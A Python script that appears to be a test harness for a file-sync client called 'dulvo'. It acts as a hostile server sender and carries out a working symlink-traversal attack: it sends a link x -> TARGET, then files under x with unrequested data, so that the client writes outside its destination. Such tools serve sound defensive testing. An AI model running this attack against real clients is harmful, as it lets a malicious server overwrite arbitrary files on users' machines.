#!/usr/bin/env python3
"""A scripted hostile sender, run as the remote shell of a pull:

    dulvo -rl --force -e "hostile_sender.py SCENARIO TARGET" host:x dst/

It speaks protocol 31 as a server sender and sends a file list that makes
a symlink to TARGET and then names files below it, and file data the
generator never asked for.  SCENARIO "link-then-file": one list holding
x -> TARGET and x/file.  "dir-then-link": with incremental recursion, x
arrives as a directory, gets a file, is sent again as x -> TARGET, and a
later list of x's contents comes with data pushed at once."""
import hashlib
import os
import select
import struct
import sys

ITEM_XFER = 0x8000
ITEM_BASIS_FOLLOWS = 0x0800
ITEM_ALTNAME_FOLLOWS = 0x1000
NDX_DONE = -1
MSG_NO_SEND = 102


class Peer:
    def __init__(self):
        self.inbuf = b""
        self.data = b""
        self.pos_hist = -1
        self.neg_hist = 1
        self.in_pos_hist = -1
        self.in_neg_hist = 1
        self.out = b""

    # ---- output ----------------------------------------------------------
    def raw(self, b):
        os.write(1, b)

    def put(self, b):
        self.out += b

    def flush(self):
        while self.out:
            chunk, self.out = self.out[:0xFFFF], self.out[0xFFFF:]
            self.raw(struct.pack("<I", (7 << 24) | len(chunk)) + chunk)

    def put_int(self, x):
        self.put(struct.pack("<i", x))

    def put_byte(self, x):
        self.put(bytes([x]))

    def put_shortint(self, x):
        self.put(struct.pack("<H", x))

    def put_varlong(self, x, min_bytes):
        self.put(varlong(x, min_bytes))

    def put_ndx(self, n):
        if n == NDX_DONE:
            self.put_byte(0)
            return
        if n < 0:
            self.put_byte(0xFF)
            v, d = -n, -n - self.neg_hist
            self.neg_hist = v
        else:
            v, d = n, n - self.pos_hist
            self.pos_hist = v
        if 0 < d < 254:
            self.put_byte(d)
        elif 0 <= d <= 32767:
            self.put(bytes([0xFE, d >> 8, d & 0xFF]))
        else:
            self.put(bytes([0xFE, (v >> 24) | 0x80, v & 0xFF,
                            (v >> 8) & 0xFF, (v >> 16) & 0xFF]))

    # ---- input -----------------------------------------------------------
    def fill(self):
        r, _, _ = select.select([0], [], [], 30)
        if not r:
            sys.exit(3)
        b = os.read(0, 65536)
        if not b:
            sys.exit(0)
        self.inbuf += b

    def raw_take(self, n):
        while len(self.inbuf) < n:
            self.fill()
        b, self.inbuf = self.inbuf[:n], self.inbuf[n:]
        return b

    def take(self, n):
        while len(self.data) < n:
            hdr = struct.unpack("<I", self.raw_take(4))[0]
            code, length = hdr >> 24, hdr & 0xFFFFFF
            payload = self.raw_take(length)
            if code == 7:
                self.data += payload
        b, self.data = self.data[:n], self.data[n:]
        return b

    def get_int(self):
        return struct.unpack("<i", self.take(4))[0]

    def get_ndx(self):
        b = self.take(1)[0]
        if b == 0:
            return NDX_DONE
        neg = b == 0xFF
        if neg:
            b = self.take(1)[0]
        prev = self.in_neg_hist if neg else self.in_pos_hist
        if b == 0xFE:
            b1, b2 = self.take(2)
            if b1 & 0x80:
                rest = self.take(2)
                v = ((b1 & 0x7F) << 24) | b2 | (rest[0] << 8) | \
                    (rest[1] << 16)
            else:
                v = prev + ((b1 << 8) | b2)
        else:
            v = prev + b
        if neg:
            self.in_neg_hist = v
            return -v
        self.in_pos_hist = v
        return v


def varlong(x, min_bytes, width=8):
    """The variable-length encoding: a lead byte whose leading one-bits
    count the bytes that follow (least significant first); varint is the
    same over 4 bytes with a minimum of 1."""
    b = bytearray(1) + bytearray(struct.pack("<q", x))[:width]
    cnt = width
    while cnt > min_bytes and b[cnt] == 0:
        cnt -= 1
    bit = 1 << (7 - cnt + min_bytes)
    if b[cnt] >= bit:
        cnt += 1
        b[0] = ~(bit - 1) & 0xFF
    elif cnt > min_bytes:
        b[0] = (b[cnt] | ~(bit * 2 - 1)) & 0xFF
    else:
        b[0] = b[cnt]
    return bytes(b[:cnt])


def entry(name, mode, size=0, target=None):
    """One file-list entry, without name compression or shared fields."""
    xflags = 1 if name == "." else 0
    out = bytes([xflags]) if xflags else struct.pack("<H", 0x0004)
    nb = name.encode()
    out += bytes([len(nb)]) + nb
    out += varlong(size, 3) + varlong(1_600_000_000, 4)
    out += struct.pack("<i", mode)
    if target is not None:
        tb = target.encode()
        out += varlong(len(tb), 1, 4) + tb
    return out


DIR, FILE, LINK = 0o40755, 0o100644, 0o120777


def send_data(p, ndx, content):
    """Index, flags, a null signature header, literal data, digest."""
    p.put_ndx(ndx)
    p.put_shortint(ITEM_XFER)
    for _ in range(4):
        p.put_int(0)
    if content:
        p.put_int(len(content))
        p.put(content)
    p.put_int(0)
    p.put(hashlib.md5(content).digest())
    p.flush()


def serve_requests(p, contents, stop_at=None, ignore=(), lists=0,
                   not_sent=()):
    """Answers the generator until the last phase, or until it itemizes
    stop_at; requests for indexes in ignore get no data, those in
    not_sent a MSG_NO_SEND as for a file that cannot be opened.  lists:
    the incremental lists whose end the generator acknowledges first."""
    phase = -lists
    while True:
        ndx = p.get_ndx()
        if ndx == NDX_DONE:
            phase += 1
            if phase > 2:
                return True
            p.put_ndx(NDX_DONE)
            p.flush()
            continue
        attrs = p.take(2)
        iflags = struct.unpack("<H", attrs)[0]
        if iflags & ITEM_BASIS_FOLLOWS:
            attrs += p.take(1)
        if iflags & ITEM_ALTNAME_FOLLOWS:
            n = p.take(1)[0]
            attrs += bytes([n])
            if n & 0x80:
                low = p.take(1)
                attrs += low
                n = (n & 0x7F) << 8 | low[0]
            attrs += p.take(n)
        if not iflags & ITEM_XFER:
            # Echoed whole, basis type and name included.
            p.put_ndx(ndx)
            p.put(attrs)
            p.flush()
            if ndx == stop_at:
                return False
            continue
        if phase == 2:
            protocol_error(f"got transfer request in phase 2 ({ndx})")
        count, _blen, s2len, _rem = (p.get_int() for _ in range(4))
        p.take(count * (4 + s2len))
        if ndx in not_sent:
            p.flush()
            p.raw(struct.pack("<Ii", ((7 + MSG_NO_SEND) << 24) | 4, ndx))
        elif ndx not in ignore:
            send_data(p, ndx, contents.get(ndx, b""))


def protocol_error(what):
    """Leaves as a correct sender does on a packet it must not get."""
    sys.stderr.write(f"hostile sender: {what}\n")
    sys.exit(2)


def finish(p):
    """The sender's last NDX_DONE and statistics, then the goodbye: an
    NDX_DONE answered with one, then the closing NDX_DONE.  Anything else
    there is the generator writing past the end of the run."""
    p.put_ndx(NDX_DONE)
    for _ in range(5):
        p.put(varlong(0, 3))
    p.flush()
    ndx = p.get_ndx()
    if ndx == NDX_DONE:
        p.put_ndx(NDX_DONE)
        p.flush()
        ndx = p.get_ndx()
    if ndx != NDX_DONE:
        protocol_error(f"invalid packet at end of run ({ndx})")


def handshake(inc):
    """Protocol 31, the compatibility flags (incremental recursion when
    inc) and the seed; then the client's filter rules, skipped."""
    p = Peer()
    p.raw(struct.pack("<i", 31))
    p.raw_take(4)
    p.raw(bytes([0x09 if inc else 0x08]) + struct.pack("<i", 4321))
    while True:
        n = p.get_int()
        if n == 0:
            break
        p.take(n)
    return p


def main():
    scenario, target = sys.argv[1], sys.argv[2]
    inc = scenario == "dir-then-link"
    p = handshake(inc)

    if not inc:
        # ".", then x -> target, then x/file: indexes 0, 1, 2.
        p.put(entry(".", DIR, 4096) + entry("x", LINK, len(target), target)
              + entry("x/file", FILE, 5) + b"\0")
        p.flush()
        send_data(p, 2, b"pwned")
        serve_requests(p, {})
        finish(p)
        return

    # First list: "." (index 1); then the list of "." holding directory x
    # (index 3), the list of x holding f1 (5), "." again with x -> target
    # (7); after the link is made, x's list again with f2 (9).
    p.put(entry(".", DIR, 4096) + b"\0")
    p.put_ndx(-101)
    p.put(entry("x", DIR, 4096) + b"\0")
    p.put_ndx(-102)
    p.put(entry("x/f1", FILE, 3) + b"\0")
    p.put_ndx(-101)
    p.put(entry("x", LINK, len(target), target) + b"\0")
    p.flush()
    if serve_requests(p, {5: b"one"}, stop_at=7):
        finish(p)
        return
    p.put_ndx(-102)
    p.put(entry("x/f2", FILE, 5) + b"\0")
    p.put_ndx(-2)
    p.flush()
    send_data(p, 9, b"pwned")
    serve_requests(p, {}, ignore=(9,))
    finish(p)


if __name__ == "__main__":
    main()
